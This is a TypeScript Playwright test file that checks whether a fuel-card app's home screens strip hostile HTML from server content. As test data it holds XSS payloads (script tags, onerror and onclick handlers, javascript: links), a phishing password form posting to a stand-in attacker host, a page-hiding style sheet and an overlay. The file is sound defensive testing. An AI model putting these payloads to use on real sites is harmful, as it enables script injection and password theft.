import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { appUrl, control, currentRoute, openSession, screenshot, type Session, animationsDone, imagesSettled } from '../support/browser'
import { CUSTOMER_LIN } from '../support/seed'
import { homeLoadsAnswered, pullDown, recordRequests, shownDialog } from '../support/home-helpers'

let session: Session | undefined

// Every hostile piece sets window.__xss when it runs; nothing of it may run.
const HOSTILE = '<img src="x" onerror="window.__xss=1"><script>window.__xss=2</script><a href="javascript:window.__xss=3" data-link>链接</a>'
const ran = (page: Page) => page.evaluate(() => (window as unknown as { __xss?: number }).__xss ?? null)

describe('server HTML on the home screens', () => {
  it('shows a notice\'s content without its scripts, handlers and script links', async () => {
    const { noticeNo } = await control<{ noticeNo: string }>('home-notice-add', { noticeTitle: '维护公告', content: `<h3>维护公告</h3><p>今晚维护</p>${HOSTILE}` })
    session = await openSession('web')
    const { page } = session
    await page.goto(appUrl('/home'))
    await page.getByTestId('home-notices').locator('.home__ticker-line').first().click()
    await expect.poll(() => currentRoute(page)).toBe(`/home/notice?noticeNo=${noticeNo}`)
    const content = page.getByTestId('notice-content')
    await expect.poll(() => content.locator('p').first().textContent()).toBe('今晚维护')
    expect(await content.locator('script').count()).toBe(0)
    expect(await content.locator('img').getAttribute('onerror')).toBeNull()
    expect(await content.locator('a[data-link]').getAttribute('href')).toBeNull()
    await content.locator('a[data-link]').click()
    await imagesSettled(page)
    expect(await ran(page)).toBeNull()
  })

  it('shows a notice carrying a password form, a style sheet and a full-screen overlay as its text only', async () => {
    const content = [
      '<p>系统升级公告</p>',
      '<form action="https://evil.example/pay" method="post"><p>请输入支付密码</p><input type="password" name="pwd" data-form-part><button data-form-part>确定</button></form>',
      '<style>body{display:none}</style>',
      '<div data-overlay style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red">恭喜中奖</div>',
    ].join('')
    const { noticeNo } = await control<{ noticeNo: string }>('home-notice-add', { noticeTitle: '升级公告', content })
    session = await openSession('web')
    const { page } = session
    await page.goto(appUrl(`/home/notice?noticeNo=${noticeNo}`))
    const shown = page.getByTestId('notice-content')
    await expect.poll(() => shown.innerText()).toContain('系统升级公告')
    expect(await shown.innerText()).toContain('请输入支付密码')
    expect(await shown.locator('form, input, button, textarea, select, style, [data-form-part]').count()).toBe(0)
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
    const overlay = shown.locator('[data-overlay]')
    expect(await overlay.innerText()).toBe('恭喜中奖')
    expect(await overlay.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    await screenshot(page, 'notice-hostile-html')
  })

  it('shows the version notes without their handlers', async () => {
    await control('home-version-notes', { wgtVersion: '8.3.0', remark: `<p>新增消息中心</p>${HOSTILE}` })
    session = await openSession('web', { show_update_msg: 'true' })
    const { page } = session
    await page.goto(appUrl('/home'))
    const popup = page.getByTestId('home-update')
    await expect.poll(() => popup.isVisible()).toBe(true)
    expect(await popup.locator('.home__update-head').textContent()).toBe('V8.3.0更新内容')
    expect(await popup.locator('.home__update-body p').textContent()).toBe('新增消息中心')
    expect(await popup.locator('.home__update-body img').getAttribute('onerror')).toBeNull()
    expect(await popup.locator('.home__update-body script').count()).toBe(0)
    await animationsDone(page)
    await imagesSettled(page)
    await screenshot(page, 'home-version-notes')
    expect(await ran(page)).toBeNull()
    expect(await page.evaluate(() => localStorage.getItem('show_update_msg'))).toBe('false')
  })

  it('shows a co-branded agreement carrying the customer\'s name without what the name smuggles in', async () => {
    const customer = { ...CUSTOMER_LIN, CustomerName: '林晓<img src="x" onerror="window.__xss=1">' }
    const card = await control<{ CardDesc: string }>('card-add', {
      CustomerID: CUSTOMER_LIN.CustomerID, StatusCode: '01', CardDesc: '联名测试卡', CompanyJointlyID: 'J0000001-0000-4000-8000-000000000001',
    })
    session = await openSession('web', { customer, oldNo: CUSTOMER_LIN.CustomerID })
    const { page } = session
    await page.goto(appUrl('/home'))
    const slide = page.getByTestId('home-card-slide').filter({ hasText: card.CardDesc })
    await expect.poll(() => slide.count()).toBe(1)
    await slide.getByTestId('oil-card-status').dispatchEvent('click')
    const dialog = page.locator('.home__agreement')
    await expect.poll(() => dialog.isVisible()).toBe(true)
    expect(await dialog.textContent()).toContain('尊敬的林晓')
    expect(await dialog.locator('[onerror]').count()).toBe(0)
    await imagesSettled(page)
    expect(await ran(page)).toBeNull()
  })
})

describe('addresses from the server', () => {
  it('shows the start-notice picture only from a web address, and an alert\'s text as text', async () => {
    await control('home-notice', { status: true, IsImg: true, message: 'javascript:window.__xss=1' })
    session = await openSession('web')
    const { page } = session
    const sent = recordRequests(page)
    await page.goto(appUrl('/home'))
    await expect.poll(() => page.getByTestId('home-title').textContent()).toBe('立即登录')
    // A visitor's home loads twice at the start (at once, and on activation); both are answered.
    await homeLoadsAnswered(page, sent, 2)
    expect(await page.getByTestId('home-notice-picture').count()).toBe(0)

    await control('home-notice', { status: true, IsImg: true, message: 'https://img.example.com/start-notice.png' })
    await pullDown(page)
    const overlay = page.getByTestId('home-notice-picture')
    await expect.poll(() => overlay.isVisible()).toBe(true)
    expect(await overlay.locator('img').getAttribute('src')).toBe('https://img.example.com/start-notice.png')
    await overlay.click()
    await expect.poll(() => overlay.count()).toBe(0)

    await control('home-notice', { status: true, IsImg: false, message: '<b onclick="window.__xss=1">系统升级</b>' })
    await pullDown(page)
    await expect.poll(() => shownDialog(page).count()).toBe(1)
    expect(await shownDialog(page).locator('.van-dialog__header').textContent()).toBe('温馨提示')
    expect(await shownDialog(page).locator('.van-dialog__message').textContent()).toBe('<b onclick="window.__xss=1">系统升级</b>')
    await shownDialog(page).locator('.van-dialog__message').click()
    expect(await ran(page)).toBeNull()
    await shownDialog(page).locator('.van-dialog__confirm').click()
    await expect.poll(() => shownDialog(page).count()).toBe(0)
    await control('home-notice', { status: false })
  })

  it('draws the default avatar for a picture address that is not a web address', async () => {
    session = await openSession('web', { customer: { ...CUSTOMER_LIN, ImageUrl: 'javascript:window.__xss=1' }, oldNo: CUSTOMER_LIN.CustomerID })
    const { page } = session
    await page.goto(appUrl('/home'))
    await expect.poll(() => page.getByTestId('home-title').textContent()).toBe('林晓')
    expect(await page.getByTestId('home-avatar').getAttribute('src')).not.toContain('javascript:')
    expect(await ran(page)).toBeNull()
  })
})
